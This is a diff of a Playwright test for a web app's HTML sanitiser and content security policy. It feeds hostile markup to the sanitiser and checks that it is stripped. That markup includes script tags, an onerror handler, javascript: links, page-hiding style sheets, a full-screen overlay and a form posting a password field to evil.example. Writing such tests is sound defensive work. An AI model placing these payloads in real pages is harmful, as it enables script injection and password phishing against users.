@@ -1,4 +1,5 @@
-import { expect, test, type Page } from '@playwright/test';
+import type { Page } from '@playwright/test';
+import { expect, expectPolicyViolations, test } from './support/test.js';
 import { currentScreen, DEMO_PLAYER, launchWithPlayer, navigateTo, openApp, playerIdOf, type PageGlobals } from './support/app.js';
 
 const ring = ['currentgames', 'waitinggames', 'closedgames', 'highscore', 'allhighscore', 'campaign'];
@@ -65,7 +66,9 @@ test.describe('the shell', () => {
     await expect(page.locator('#login')).toBeVisible();
   });
 
-  test('the markup binding keeps formatting and removes scripts, handlers and javascript: links', async ({ page }) => {
+  test('the markup binding keeps formatting and removes scripts, handlers, javascript: links, style sheets, forms and style attributes', async ({ page }) => {
+    // The page's policy blocks the hostile inline handlers already while the sanitiser parses them.
+    expectPolicyViolations(/script-src-attr blocked inline|Executing inline event handler/);
     await openApp(page);
     const result = await page.evaluate(() => {
       type Binding = { value: unknown; oldValue: unknown };
@@ -87,7 +90,10 @@ test.describe('the shell', () => {
           '<p><b>Fett</b> und <i>kursiv</i><br><a href="https://kapselo.example/">Link</a></p>' +
           '<script>window.__kapseloScriptRan = true</script>' +
           '<img src="x" onerror="window.__kapseloScriptRan = true">' +
-          '<a href="javascript:window.__kapseloScriptRan=true">Klick</a>',
+          '<a href="javascript:window.__kapseloScriptRan=true">Klick</a>' +
+          '<style>ion-app { display: none !important }</style><link rel="stylesheet" href="x.css">' +
+          '<form action="https://evil.example/"><input name="pw"><select><option>1</option></select><textarea></textarea><button>Los</button></form>' +
+          '<p style="position:fixed;inset:0">Über</p>',
         oldValue: undefined,
       });
       const first = el.innerHTML;
@@ -102,7 +108,10 @@ test.describe('the shell', () => {
     expect(result.first).toContain('<b>Fett</b>');
     expect(result.first).toContain('<i>kursiv</i>');
     expect(result.first).toContain('href="https://kapselo.example/"');
-    for (const gone of ['<script', 'onerror', 'javascript:']) expect(result.first).not.toContain(gone);
+    for (const gone of ['<script', 'onerror', 'javascript:', '<style', '<link', '<form', '<input', '<select', '<textarea', '<button', 'style=']) {
+      expect(result.first).not.toContain(gone);
+    }
+    expect(result.first).toContain('<p>Über</p>');
     expect(result.second).toContain('<u>neu</u>');
     expect(result.second).not.toContain('onload');
     expect(result.ids).toEqual(['id-3', 'id-4']);
